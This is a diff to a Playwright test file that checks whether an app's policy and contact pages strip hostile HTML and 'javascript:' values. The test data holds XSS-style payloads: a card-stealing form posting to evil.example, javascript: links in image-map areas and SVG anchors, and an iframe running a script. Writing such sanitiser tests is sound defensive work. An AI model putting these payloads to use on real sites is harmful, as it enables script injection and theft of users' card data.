@@ -338,6 +338,14 @@ test.describe('privacy policy and terms', () => {
     '<a href="https://example.com/more">More details</a>',
     '<iframe srcdoc="<script>parent.ranForTest = \'iframe\'</script>"></iframe>',
     '<form action="https://evil.example/steal"><input name="card"><button>Send</button></form>',
+    // Every other element that can carry a link: image map areas, SVG links in both attributes, upper-case tags.
+    '<img src="data:image/gif;base64,R0lGODlhAQABAIAAAP///wAAACH5BAEAAAAALAAAAAABAAEAAAICRAEAOw==" width="120" height="40" usemap="#out" alt="Map picture">',
+    '<map name="out"><area shape="rect" coords="0,0,120,40" href="https://evil.example/area" alt="Area link"></map>',
+    '<MAP NAME="OUT2"><AREA SHAPE="rect" COORDS="0,0,120,40" HREF="javascript:window.ranForTest=\'area\'" ALT="Script area"></MAP>',
+    '<svg width="200" height="60"><a href="https://example.com/svg"><text x="100" y="20" text-anchor="middle">SVG link</text></a>',
+    '<a xlink:href="https://example.com/xlink"><text x="100" y="40" text-anchor="middle">SVG xlink link</text></a>',
+    '<A HREF="javascript:window.ranForTest=\'svg\'"><text x="100" y="58" text-anchor="middle">SVG script link</text></A></svg>',
+    '<A HREF="HTTPS://example.com/upper">Upper-case link</A>',
   ].join('');
 
   test('the same hostile HTML runs its scripts when put into a page unsanitised', async ({ page }) => {
@@ -369,10 +377,31 @@ test.describe('privacy policy and terms', () => {
     await expectNoSeriousA11yViolations(page, 'a hostile policy page');
     await expect(text.locator('script, iframe, form, input, button, [onerror], [onclick]')).toHaveCount(0);
 
-    await text.getByText('Readable policy text').click();
-    await text.getByText('A script link').click();
-    await text.getByText('More details').click();
-    await expect.poll(() => page.evaluate(() => (window as unknown as { openedForTest: string[] }).openedForTest)).toEqual(['https://example.com/more']);
+    await expect(text.locator('map, area')).toHaveCount(0);
+
+    const origin = new URL(page.url()).origin;
+    const left: string[] = [];
+    page.on('framenavigated', (frame) => {
+      if (frame === page.mainFrame() && new URL(frame.url()).origin !== origin) left.push(frame.url());
+    });
+    const clicks = [
+      text.getByText('Readable policy text'),
+      text.getByText('A script link'),
+      text.getByText('More details'),
+      text.getByRole('img', { name: 'Map picture' }),
+      text.getByText('SVG link', { exact: true }),
+      text.getByText('SVG xlink link'),
+      text.getByText('SVG script link'),
+      text.getByText('Upper-case link'),
+    ];
+    for (const target of clicks) {
+      await target.click();
+      expect(new URL(page.url()).origin).toBe(origin);
+    }
+    await expect
+      .poll(() => page.evaluate(() => (window as unknown as { openedForTest: string[] }).openedForTest))
+      .toEqual(['https://example.com/more', 'https://example.com/svg', 'https://example.com/xlink', 'https://example.com/upper']);
+    expect(left).toEqual([]);
     expect(await page.evaluate(() => (window as unknown as { ranForTest?: string }).ranForTest)).toBeUndefined();
     expect(await topRoute(page)).toBe('/privacyPolicyRoute');
   });
@@ -509,6 +538,30 @@ test.describe('contact page', () => {
     await expect
       .poll(() => page.evaluate(() => (window as unknown as { openedForTest: string[] }).openedForTest))
       .toEqual(['tel:+20223456789', 'https://api.whatsapp.com/send?phone=96265550101', 'mailto:support@kavelo.test', 'mailto:hello@kavelo.test']);
+  });
+
+  test('a value that is neither a number nor an address opens nothing', async ({ page, request, language }) => {
+    await page.addInitScript(() => {
+      const opened: string[] = [];
+      Object.assign(window, { openedForTest: opened });
+      window.open = (url?: string | URL) => {
+        opened.push(String(url));
+        return null;
+      };
+    });
+    await storeGuest(page);
+    const data = { phone_1: 'javascript:alert(011)', phone_2: '+962 6 555 0101', email_1: 'javascript:x@kavelo.test', email_2: 'hello@kavelo.test' };
+    await addFault(request, { path: '/api/v1/contact_details', rawBody: JSON.stringify({ success: true, code: 200, message: '', data }) });
+    await openAccountTab(page, language);
+    await openTile(page, t(language, 'Contact us', 'اتصل بنا'), '/contactUsRoute');
+    const cards = topPage(page).getByRole('button', { name: /Call now|اتصل الان|24 Hours|24 ساعة|via email|البريد الالكتروني/ });
+    await expect(cards).toHaveCount(4);
+    await expectNoSeriousA11yViolations(page, 'the contact page with values that are no number or address');
+    for (let index = 0; index < 4; index += 1) await cards.nth(index).click();
+    await expect
+      .poll(() => page.evaluate(() => (window as unknown as { openedForTest: string[] }).openedForTest))
+      .toEqual(['https://api.whatsapp.com/send?phone=96265550101', 'mailto:hello@kavelo.test']);
+    expect(await topRoute(page)).toBe('/contactUsRoute');
   });
 
   test('a refused first load offers the retry view, whose retry shows the cards', async ({ page, request, language }) => {
